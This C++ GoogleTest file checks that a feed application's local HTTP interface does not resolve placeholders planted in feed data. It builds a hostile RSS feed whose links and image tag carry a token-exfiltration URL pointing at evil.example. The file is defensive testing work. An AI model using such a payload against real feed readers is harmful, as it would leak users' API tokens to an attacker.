// What the local HTTP interface gives away and to whom, through the real
// listener on 127.0.0.1 with the shipped templates and settings.

#include "apiTestSupport.h"
#include "shared/basicOptions.h"

#include <gtest/gtest.h>

#include <string>
#include <vector>

namespace {

using api_test::Answer;
using api_test::ApiEngine;

const char* kToken = "token=T0k3n";

struct LocalInterfaceSecurityTest : ::testing::Test {
    void SetUp() override {
        shared::BasicOptions::setBuiltInChannelSummaryTemplateFilename(
            tools::Path(api_test::repositoryRoot() + "/Resources/Channel Summary Templates/Vediz.template"));
    }
    void TearDown() override { shared::BasicOptions::setBuiltInChannelSummaryTemplateFilename(tools::Path()); }
};

// A feed author writes the interface's placeholders into every link of the
// feed: the pages and lists show them as written, never the listener's
// address in front of the author's host, nor the run's token.
TEST_F(LocalInterfaceSecurityTest, PlaceholdersInFeedDataAreNotResolved) {
    const std::string hostile = "http://{%RIVNO-API%}@evil.example/x?t={%RIVNO-API-TOKEN%}";
    const std::string feed =
        "<?xml version=\"1.0\"?><rss version=\"2.0\"><channel><title>Tech</title><link>" + hostile +
        "</link><description>d</description><image><url>" + hostile + "</url><title>Tech</title><link>" + hostile +
        "</link></image><item><title>One</title><link>" + hostile + "</link><guid>g1</guid><description>" +
        "&lt;img src=\"" + hostile + "\"&gt;</description></item></channel></rss>";
    ApiEngine api("", true, {{"/12", feed}});
    ASSERT_TRUE(api.updateAndWait(12, 1));
    const std::string internalToken = api.p->general.getInternalApiToken();
    ASSERT_FALSE(internalToken.empty());
    for (const std::string target : {"/channels/list?v=1&id=12", "/channels/get?id=12"}) {
        SCOPED_TRACE(target);
        const Answer a = api.get(target + "&" + kToken);
        EXPECT_EQ(a.status, 200);
        EXPECT_NE(a.body.find("evil.example"), std::string::npos) << a.body;
        EXPECT_EQ(a.body.find(internalToken), std::string::npos) << a.body;
        EXPECT_EQ(a.body.find("T0k3n"), std::string::npos) << a.body;
        EXPECT_EQ(a.body.find(":" + std::to_string(api.port) + "@"), std::string::npos) << a.body;
    }
}

}  // namespace
